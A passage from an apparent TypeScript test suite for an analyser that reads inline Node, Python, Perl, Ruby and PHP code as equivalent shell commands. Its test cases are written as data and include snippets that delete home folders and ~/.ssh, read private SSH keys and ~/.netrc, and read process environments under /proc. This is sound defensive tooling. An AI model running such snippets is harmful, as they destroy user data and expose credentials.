    ['node', 'fs.rmSync(dir.trim(), {recursive: true})', ['rm -r -f ${SCRIPT_VALUE}']],
    ['node', "fs.rmSync(os.homedir().replace('a', 'b'))", ['rm -f ${SCRIPT_VALUE}']],
    ['node', "fs.rmSync(os.userInfo().homedir + '/.ssh', {recursive: true})", ['rm -r -f ~/.ssh']],
    ['node', "fs.rmSync(Bun.env.HOME + '/.ssh', {recursive: true})", ['rm -r -f ~/.ssh']],
    ['node', "fs.rmSync(Bun.env['XDG_DATA_HOME'], {recursive: true})", ['rm -r -f ${XDG_DATA_HOME}']],
    ['node', 'fs.rmSync(import.meta.env.HOME, {recursive: true})', ['rm -r -f ~']],
    ['node', "Deno.removeSync(Deno.env.get('HOME') + '/.ssh', {recursive: true})", ['rm -r -f ~/.ssh']],
    ['node', 'Deno.removeSync(`${Deno.env.get("TMPDIR")}/x`)', ['rm -f ${TMPDIR}/x']],
    ['node', 'Deno.removeSync(Deno.env.toObject().HOME, {recursive: true})', ['rm -r -f ~']],
    ['node', "Deno.removeSync(Deno.env.toObject()['HOME'], {recursive: true})", ['rm -r -f ~']],
    ['node', 'Deno.removeSync(Deno.env.get(name))', ['rm -f ${SCRIPT_VALUE}']],
    ['node', "Deno.writeTextFileSync(path.join(Deno.cwd(), 'out.txt'), 'x')", ['tee ./out.txt']],
    ['python', "shutil.rmtree(os.environ['HOME'])", ['rm -r -f ~']],
    ['python', "shutil.rmtree(os.environ.get('HOME', '/tmp'))", ['rm -r -f ~']],
    ['python', "os.remove(os.getenv('HOME') + '/.zshrc')", ['rm -f ~/.zshrc']],
    ['python', "shutil.rmtree(os.path.expanduser('~'))", ['rm -r -f ~']],
    ['python', "open(os.path.expanduser('~/.ssh/id_rsa')).read()", ['cat ~/.ssh/id_rsa']],
    ['python', "(Path.home() / '.ssh' / 'id_rsa').read_text()", ['cat ~/.ssh/id_rsa']],
    ['python', "Path.home().joinpath('.zshrc').write_text('x')", ['tee ~/.zshrc']],
    ['python', 'os.remove(f"{os.environ[\'HOME\']}/.zshrc")', ['rm -f ~/.zshrc']],
    ['python', "os.remove('%s/x' % d)", ['rm -f ${SCRIPT_VALUE}/x']],
    ['python', "shutil.rmtree(os.path.expandvars('$HOME/.cache'))", ['rm -r -f ~/.cache']],
    ['python', "shutil.rmtree(os.path.expandvars('${XDG_CACHE_HOME}/x'))", ['rm -r -f ${XDG_CACHE_HOME}/x']],
    ['python', 'json.load(open(sys.argv[1]))', ['cat ${SCRIPT_VALUE}']],
    ['python', "open('o.txt', mode='w')", ['tee o.txt']],
    ['perl', 'rmtree($ENV{HOME})', ['rm -r -f ~']],
    ['perl', "rmtree($ENV{'HOME'} . '/.ssh')", ['rm -r -f ~/.ssh']],
    ['perl', 'unlink $file', ['rm -f ${SCRIPT_VALUE}']],
    ['ruby', 'FileUtils.rm_rf(Dir.home)', ['rm -r -f ~']],
    ['ruby', "FileUtils.rm_rf(ENV['HOME'] + '/.ssh')", ['rm -r -f ~/.ssh']],
    ['ruby', "FileUtils.rm_rf(File.join(Dir.home, '.ssh'))", ['rm -r -f ~/.ssh']],
    ['ruby', "File.read(File.expand_path('~/.ssh/id_rsa'))", ['cat ~/.ssh/id_rsa']],
    ['ruby', "File.readlines('/etc/hosts')", ['cat /etc/hosts']],
    ['php', "unlink(getenv('HOME') . '/.bashrc')", ['rm -f ~/.bashrc']],
    ['php', "file_get_contents($_SERVER['HOME'] . '/.netrc')", ['cat ~/.netrc']],
  ])('%s code %j does %j', (lang, code, want) => {
    expect(codeChanges(lang, code).map((c) => c.join(' '))).toEqual(want);
  });

  it.each<[ChangeLang, string, string[]]>([
    [
      'node',
      "fs.rmSync(path.join(__dirname, '..', 'dist'), {recursive: true})",
      ['rm -r -f /p/tools/../dist'],
    ],
    [
      'python',
      "shutil.rmtree(os.path.join(os.path.dirname(__file__), 'build'))",
      ['rm -r -f /p/tools/build'],
    ],
    ['python', "shutil.rmtree(Path(__file__).parent / 'build')", ['rm -r -f /p/tools/build']],
    ['ruby', "FileUtils.rm_rf(File.join(__dir__, 'tmp'))", ['rm -r -f /p/tools/tmp']],
    // a script's names bound once are read through
    [
      'node',
      "const root = path.resolve(__dirname, '..');\nconst out = path.join(root, 'dist');\nfs.rmSync(out, {recursive: true})",
      ['rm -r -f /p/tools/../dist'],
    ],
    ['node', "const h = require('os').homedir();\nfs.rmSync(h, {recursive: true})", ['rm -r -f ~']],
    ['python', "BUILD = Path(__file__).parent / 'build'\nshutil.rmtree(BUILD)", ['rm -r -f /p/tools/build']],
    ['perl', 'my $d = "$ENV{HOME}/x";\nrmtree($d);', ['rm -r -f ~/x']],
    // a name bound again, or also by a loop, a parameter or `as`, is not
    [
      'node',
      "let out = 'dist'; out = process.env.HOME; fs.rmSync(out, {recursive: true})",
      ['rm -r -f ${SCRIPT_VALUE}'],
    ],
    [
      'node',
      "const d = '/tmp/x'; function f(d) { fs.rmSync(d, {recursive: true}) }; f(process.env.HOME)",
      ['rm -r -f ${SCRIPT_VALUE}'],
    ],
    ['node', "const d = 'x'; const f = (d) => fs.rmSync(d, {recursive: true})", ['rm -r -f ${SCRIPT_VALUE}']],
    ['python', "out = 'build'\nfor out in dirs:\n  shutil.rmtree(out)", ['rm -r -f ${SCRIPT_VALUE}']],
    ['python', "out = 'build'\ndef clean(out):\n  shutil.rmtree(out)", ['rm -r -f ${SCRIPT_VALUE}']],
    ['python', "out = 'build'\nout += '/x'\nshutil.rmtree(out)", ['rm -r -f ${SCRIPT_VALUE}']],
    ['ruby', "d = 'tmp'\n[a].each { |d| FileUtils.rm_rf(d) }", ['rm -r -f ${SCRIPT_VALUE}']],
    // nor a name an unpacking or python's := binds again
    [
      'python',
      "out = 'build'\n(out := os.path.expanduser('~'))\nshutil.rmtree(out)",
      ['rm -r -f ${SCRIPT_VALUE}'],
    ],
    [
      'python',
      "out = 'build'\nout, = [os.environ['HOME']]\nshutil.rmtree(out)",
      ['rm -r -f ${SCRIPT_VALUE}'],
    ],
    [
      'python',
      "out = 'build'\n[out] = [os.environ['HOME']]\nshutil.rmtree(out)",
      ['rm -r -f ${SCRIPT_VALUE}'],
    ],
    ['python', "out = 'build'\nout, other = home, 1\nshutil.rmtree(out)", ['rm -r -f ${SCRIPT_VALUE}']],
    [
      'node',
      "let out = 'dist'; [out] = [process.env.HOME]; fs.rmSync(out, {recursive: true})",
      ['rm -r -f ${SCRIPT_VALUE}'],
    ],
    ['ruby', "d = 'tmp'\nd, = [Dir.home]\nFileUtils.rm_rf(d)", ['rm -r -f ${SCRIPT_VALUE}']],
    ['perl', 'my $d = "tmp";\n($d) = ($ENV{HOME});\nrmtree($d);', ['rm -r -f ${SCRIPT_VALUE}']],
    ['php', "$d = 'tmp'; [$d] = [getenv('HOME')]; rmdir($d);", ['rmdir ${SCRIPT_VALUE}']],
    // a path object a script binds once is read through
    ['python', "p = Path(__file__).parent / 'out.txt'\np.write_text('x')", ['tee /p/tools/out.txt']],
  ])('%s code %j of a script in its folder does %j', (lang, code, want) => {
    expect(codeChanges(lang, code, '/p/tools').map((c) => c.join(' '))).toEqual(want);
  });

  // the calls by the names code gives them: imports, aliases, destructuring, a function bound to
  // a name; names from modules that are not read stay unread, and a call is read once
  it.each<[ChangeLang, string, string[]]>([
    ['python', "import shutil as s\ns.move('a', '/etc/b')", ['mv a /etc/b']],
    [
      'python',
      "from shutil import copytree as ct, rmtree\nct('s', 'd'); rmtree('/h')",
      ['cp -r s d', 'rm -r -f /h'],
    ],
    ['python', "from io import open\nopen('/h/x', 'w')", ['tee /h/x']],
    ['python', "import pathlib as pl; pl.Path('/h/x').unlink()", ['rm -f /h/x']],
    ['python', "from tasks import rmtree; rmtree('/h')", []],
    ['python', "remove = lambda p: p; remove('/h')", []],
    ['node', "import { writeFileSync as w } from 'fs'; w('/h/.profile', 'x')", ['tee /h/.profile']],
    ['node', "const { promises: fsp } = require('fs'); fsp.rm('/h/x')", ['rm -f /h/x']],
    ['node', "const r = require('fs').renameSync; r('a', 'b')", ['mv a b']],
    ['node', "const { rm } = require('./tasks'); rm('/h')", []],
    ['node', "const { rm } = lib; rm('/h')", []],
    ['node', "const fs = require('fs'); const { rm } = other; rm('/h')", []],
  ])('%s code %j by names of its own does %j', (lang, code, want) => {
    expect(codeChanges(lang, code).map((c) => c.join(' '))).toEqual(want);
  });

  it.each([
    // a name bound once to a place in the home is read as that place
    ["const h = require('os').homedir(); require('fs').rmSync(h, {recursive: true})", 'rm -r -f ~'],
    // any other is not: code written for the line could bind a name in one place and use it as another
    ["const d = 'build'; require('fs').rmSync(d, {recursive: true})", 'rm -r -f ${SCRIPT_VALUE}'],
    [
      "const h = require('os').homedir(); eval(x); require('fs').rmSync(h, {recursive: true})",
      'rm -r -f ${SCRIPT_VALUE}',
    ],
  ])('reads inline code %j through its bindings as %j', (code, want) => {
    expect(codeChanges('node', code).map((c) => c.join(' '))).toEqual([want]);
  });
});

describe('the paths code builds of a process entry in /proc', () => {
  // the parent's id (the shell's $PPID) and the code's own ($$) put in by each language's formats
  // and conversions; a conversion that writes its value otherwise is not read
  it.each<[ChangeLang, string, string[]]>([
    ['python', "open('/proc/%d/environ' % os.getppid())", ['cat /proc/${PPID}/environ']],
    ['python', "open('/proc/%s/%s' % (os.getppid(), 'cmdline'))", ['cat /proc/${PPID}/cmdline']],
    ['python', "open('/proc/{}/environ'.format(os.getppid()))", ['cat /proc/${PPID}/environ']],
    ['python', "open('/proc/{0}/maps'.format(os.getppid()))", ['cat /proc/${PPID}/maps']],
    ['python', "open('/proc/{pid}/mem'.format(pid=os.getppid()), 'rb')", ['cat /proc/${PPID}/mem']],
    ['python', "os.listdir('/proc/%d/fd' % os.getppid())", ['ls /proc/${PPID}/fd']],
    ['python', "os.readlink('/proc/%d/fd/3' % os.getppid())", ['readlink /proc/${PPID}/fd/3']],
    ['python', "open('/proc/%d/status' % os.getpid())", ['cat /proc/$$/status']],
    ['python', "open('/proc/%d/status' % 42)", ['cat /proc/42/status']],
    ['python', "open('/proc/%05d/environ' % os.getppid())", ['cat /proc/${SCRIPT_VALUE}/environ']],
    ['python', "open('/proc/{:x}/environ'.format(os.getppid()))", ['cat /proc/${SCRIPT_VALUE}/environ']],
    ['python', "open('/proc/%(p)s/environ' % {'p': os.getppid()})", ['cat ${SCRIPT_VALUE}']],
    ['node', "fs.readFileSync(util.format('/proc/%d/environ', process.ppid))", ['cat /proc/${PPID}/environ']],
    [
      'node',
      "fs.readFileSync(require('node:util').format('/proc/%s/cmdline', process.ppid))",
      ['cat /proc/${PPID}/cmdline'],
    ],
    [
      'node',
      "fs.readFileSync('/proc/' + process.ppid.toString() + '/environ')",
      ['cat /proc/${PPID}/environ'],
    ],
    [
      'node',
      "fs.readFileSync(path.join('/proc', String(process.ppid), 'environ'))",
      ['cat /proc/${PPID}/environ'],
    ],
    ['node', "fs.readlinkSync('/proc/' + process.ppid + '/fd/3')", ['readlink /proc/${PPID}/fd/3']],
    ['node', "fs.readFileSync('/proc/' + process.pid + '/status')", ['cat /proc/$$/status']],
    ['ruby', 'File.read("/proc/%d/environ" % Process.ppid)', ['cat /proc/${PPID}/environ']],
    ['ruby', 'File.read("/proc/%s/%s" % [Process.ppid, "environ"])', ['cat /proc/${PPID}/environ']],
    ['ruby', 'File.read(format("/proc/%d/environ", Process.ppid))', ['cat /proc/${PPID}/environ']],
    ['ruby', 'File.read("/proc/" + Process.ppid.to_s + "/environ")', ['cat /proc/${PPID}/environ']],
    ['ruby', 'File.read("/proc/#{Process.pid}/status")', ['cat /proc/$$/status']],
    ['perl', 'open(F, sprintf("/proc/%d/environ", getppid()))', ['cat /proc/${PPID}/environ']],
    ['perl', 'open(F, "/proc/$$/status")', ['cat /proc/$$/status']],
    [
      'php',
      'file_get_contents(sprintf("/proc/%d/environ", posix_getppid()));',
      ['cat /proc/${PPID}/environ'],
    ],
    ['php', 'file_get_contents("/proc/" . getmypid() . "/status");', ['cat /proc/$$/status']],
    // the joins of text: a string between a list's items, javascript's concat, ruby's <<
    ['python', "open(''.join(['/proc/', str(os.getppid()), '/environ']))", ['cat /proc/${PPID}/environ']],
    ['python', "open('/'.join(('', 'proc', str(os.getppid()), 'environ')))", ['cat /proc/${PPID}/environ']],
    ['node', "fs.readFileSync('/proc/'.concat(process.ppid, '/environ'))", ['cat /proc/${PPID}/environ']],
    ['ruby', 'File.read("/proc/" << Process.ppid.to_s << "/environ")', ['cat /proc/${PPID}/environ']],
    ['perl', "open(F, join('/', '', 'proc', getppid(), 'environ'))", ['cat /proc/${PPID}/environ']],
    // perl's glob operator, beside the reads of file handles
    ['perl', 'print for </proc/*/environ>', ['ls /proc/*/environ']],
    ['perl', 'open(F, "<", "a.txt"); while (<F>) { print if $a<$b && $c>1 } my @l = <STDIN>;', ['cat a.txt']],
  ])('%s code %j does %j', (lang, code, want) => {
    expect(codeChanges(lang, code).map((c) => c.join(' '))).toEqual(want);
  });

  // a listing as `ls` of what it lists; where the code lists the processes' folders, a name it
  // computes below /proc is any of them
  it.each<[ChangeLang, string, string[]]>([
    ['python', "glob.glob('/proc/*/environ')", ['ls /proc/*/environ']],
    ['python', "Path('/proc').glob('*/environ')", ['ls /proc/*/environ']],
    ['python', "Path('/proc').rglob('environ')", ['ls /proc/**/environ']],
    [
      'python',
      "for d in os.listdir('/proc'):\n  open('/proc/%s/environ' % d)",
      ['ls /proc', 'cat /proc/*/environ'],
    ],
    [
      'python',
      "for e in os.scandir('/proc'):\n  open(os.path.join('/proc', e.name, 'cmdline'))",
      ['ls /proc', 'cat /proc/*/cmdline'],
    ],
    [
      'python',
      "for r, ds, fs in os.walk('/proc'):\n  open(os.path.join(r, 'environ'))",
      ['ls /proc', 'cat /proc/*/environ'],
    ],
    [
      'python',
      "for p in Path('/proc').iterdir():\n  open(f'/proc/{p.name}/maps')",
      ['ls /proc', 'cat /proc/*/maps'],
    ],
    [
      'python',
      "for d in os.listdir('src'):\n  open(os.path.join('src', d))",
      ['ls src', 'cat src/${SCRIPT_VALUE}'],
    ],
    // a report written into a folder the code computes is as likely its own
    [
      'python',
      "procs = os.listdir('/proc')\nopen(os.path.join(out, 'procs.txt'), 'w')",
      ['ls /proc', 'tee ${SCRIPT_VALUE}/procs.txt'],
    ],
    [
      'node',
      "for (const d of fs.readdirSync('/proc')) fs.readFileSync('/proc/' + d + '/environ')",
      ['ls /proc', 'cat /proc/*/environ'],
    ],
    ['node', "fs.globSync('/proc/*/environ')", ['ls /proc/*/environ']],
    ['node', "Deno.readDirSync('/proc')", ['ls /proc']],
    [
      'ruby',
      'Dir.glob("/proc/*/environ").each { |f| puts File.read(f) }',
      // an item of a loop over a pattern is read as the paths of the pattern
      ['ls /proc/*/environ', `cat /proc/*/environ${PATTERN_MARK}`],
    ],
    ['ruby', 'Dir["/proc/*/environ"]', ['ls /proc/*/environ']],
    [
      'ruby',
      'Dir.children("/proc").each { |d| File.read("/proc/#{d}/environ") }',
      ['ls /proc', 'cat /proc/*/environ'],
    ],
    ['perl', 'opendir(my $d, "/proc"); open(F, "/proc/$p/environ")', ['ls /proc', 'cat /proc/*/environ']],
    ['perl', 'glob("/proc/*/environ")', ['ls /proc/*/environ']],
    [
      'php',
      'foreach (glob("/proc/*/environ") as $f) readfile($f);',
      ['ls /proc/*/environ', `cat /proc/*/environ${PATTERN_MARK}`],
    ],
    ['php', 'scandir("/proc");', ['ls /proc']],
    ['php', 'new RecursiveDirectoryIterator("/proc");', ['ls /proc']],
  ])('%s code %j does %j', (lang, code, want) => {
    expect(codeChanges(lang, code).map((c) => c.join(' '))).toEqual(want);
  });
});

describe('the folder code changes to before it names files', () => {
  // each relative path after a change of folder is read in that folder; perl's and ruby's chdir
  // given nothing go to the home
  it.each<[ChangeLang, string, string[]]>([
    ['python', "os.chdir(os.path.expanduser('~')); shutil.rmtree('.yarrik')", ['rm -r -f ~/.yarrik']],
    ['python', "os.chdir(os.environ['HOME']); open('.yarrik/x', 'w')", ['tee ~/.yarrik/x']],
    ['python', "from os import chdir\nchdir(Path.home()); os.remove('x')", ['rm -f ~/x']],
    ['python', "with contextlib.chdir(Path.home()):\n  shutil.rmtree('.yarrik')", ['rm -r -f ~/.yarrik']],
    ['python', "os.chdir('src'); open('a.txt')", ['cat src/a.txt']],
    ['python', "os.chdir('a'); os.chdir('b'); os.remove('./c')", ['rm -f a/b/c']],
    ['python', "os.chdir(os.path.expanduser('~/.yarrik')); shutil.rmtree('.')", ['rm -r -f ~/.yarrik']],
    ['python', "os.chdir(d); os.remove('c')", ['rm -f ${SCRIPT_VALUE}/c']],
    // only the paths after it, and an absolute one nowhere
    [
      'python',
      "open('x'); os.chdir('/tmp'); open('y', 'w'); os.remove('/etc/z')",
      ['cat x', 'tee /tmp/y', 'rm -f /etc/z'],
    ],
    ['python', "os.chdir('/tmp'); shutil.move('a', 'b')", ['mv /tmp/a /tmp/b']],
    ['node', "process.chdir(os.homedir()); fs.rmSync('.yarrik', {recursive: true})", ['rm -r -f ~/.yarrik']],
    [
      'node',
      "Deno.chdir(Deno.env.get('HOME')); Deno.removeSync('.yarrik', {recursive: true})",
      ['rm -r -f ~/.yarrik'],
    ],
    ['ruby', "Dir.chdir(Dir.home) { FileUtils.rm_rf('.yarrik') }", ['rm -r -f ~/.yarrik']],
    ['ruby', "Dir.chdir { FileUtils.rm_rf('.yarrik') }", ['rm -r -f ~/.yarrik']],
    ['ruby', "Dir.chdir do\n  FileUtils.rm_rf('.yarrik')\nend", ['rm -r -f ~/.yarrik']],
    ['ruby', "FileUtils.cd(ENV['HOME']); FileUtils.rm_rf('.yarrik')", ['rm -r -f ~/.yarrik']],
    ['perl', "chdir $ENV{HOME}; rmtree('.yarrik')", ['rm -r -f ~/.yarrik']],
    ['perl', "chdir; unlink('.yarrik/x')", ['rm -f ~/.yarrik/x']],
    ['perl', "chdir(); unlink '.yarrik/x'", ['rm -f ~/.yarrik/x']],
    ['php', "chdir(getenv('HOME')); unlink('.yarrik/x');", ['rm -f ~/.yarrik/x']],
  ])('%s code %j does %j', (lang, code, want) => {
    expect(codeChanges(lang, code).map((c) => c.join(' '))).toEqual(want);
  });

  // what the code starts runs in the folder it changed to before, or in the one its call names
  it.each<[string, string, string[]]>([
    ['python', "os.chdir(os.path.expanduser('~')); os.system('rm -rf .yarrik')", ['~: rm -rf .yarrik']],
    [
      'python',
      "subprocess.run(['rm', '-rf', '.yarrik'], cwd=os.path.expanduser('~'))",
      ['~: rm -rf .yarrik'],
    ],
    ['python', "os.chdir('a'); subprocess.run(['make'], cwd='b')", ['a/b: make']],
    ['python', "subprocess.run(['make'], cwd=d)", ['${SCRIPT_VALUE}: make']],
    ['python', "os.system('ls'); os.chdir('/tmp'); os.system('ls')", ['.: ls', '/tmp: ls']],
    [
      'node',
      "require('child_process').execSync('rm -rf .yarrik', { cwd: require('os').homedir() })",
      ['~: rm -rf .yarrik'],
    ],
    [
      'node',
      "const cp = require('child_process'); process.chdir(os.homedir()); cp.spawnSync('rm', ['-rf', '.yarrik'])",
      ['~: rm -rf .yarrik'],
    ],
    ['node', "require('child_process').execSync('npm test', { cwd })", ['${SCRIPT_VALUE}: npm test']],
    ['ruby', 'Dir.chdir(Dir.home) { system("rm -rf .yarrik") }', ['~: rm -rf .yarrik']],
    ['ruby', 'system("rm -rf .yarrik", chdir: Dir.home)', ['~: rm -rf .yarrik']],
    ['perl', 'chdir $ENV{HOME}; system("rm -rf .yarrik")', ['~: rm -rf .yarrik']],
    ['php', 'chdir(getenv("HOME")); echo `rm -rf .yarrik`;', ['~: rm -rf .yarrik']],
    // the words of a program's list that are no literals, read as paths are
    [
      'python',
      "subprocess.run(['cat', '/proc/%d/environ' % os.getppid()])",
      ['.: cat /proc/${PPID}/environ'],
    ],
    ['python', "subprocess.run(['rm', '-rf', os.path.expanduser('~/.yarrik')])", ['.: rm -rf ~/.yarrik']],
    [
      'python',
      "os.execlp('cat', 'cat', '/proc/%d/environ' % os.getppid())",
      ['.: cat /proc/${PPID}/environ'],
    ],
    ['python', "subprocess.run(['git', 'log', sys.argv[1]])", ['.: git log ${SCRIPT_VALUE}']],
    ['python', "subprocess.run(['ls', 'a' + x])", ['.: ls a${SCRIPT_VALUE}']],
    [
      'node',
      "require('child_process').execFileSync('cat', [`/proc/${process.ppid}/environ`])",
      ['.: cat /proc/${PPID}/environ'],
    ],
    [
      'node',
      "require('child_process').spawnSync('rm', ['-rf', require('os').homedir() + '/.yarrik'])",
      ['.: rm -rf ~/.yarrik'],
    ],
  ])('%s code %j starts %j', (lang, code, want) => {
    const found =
      lang === 'python'
        ? pythonCommands(code)
        : lang === 'node'
          ? nodeCommands(code)
          : perlishCommands(code, lang);
    const starts = (folder: string, f: Pick<FoundCommands, 'scripts' | 'argvs'>) => [
      ...f.scripts.map((s) => `${folder}: ${s}`),
      ...f.argvs.map((a) => `${folder}: ${a.map((w) => w.v).join(' ')}`),
    ];
    expect([...starts('.', found), ...(found.inFolders ?? []).flatMap((g) => starts(g.folder, g))]).toEqual(
      want,
    );
  });

  it('reads a script folder it changes to', () => {
    const code = "os.chdir(os.path.dirname(os.path.abspath(__file__)))\nshutil.rmtree('build')";
    expect(codeChanges('python', code, '/p/tools').map((c) => c.join(' '))).toEqual([
      'rm -r -f /p/tools/build',
    ]);
  });
});
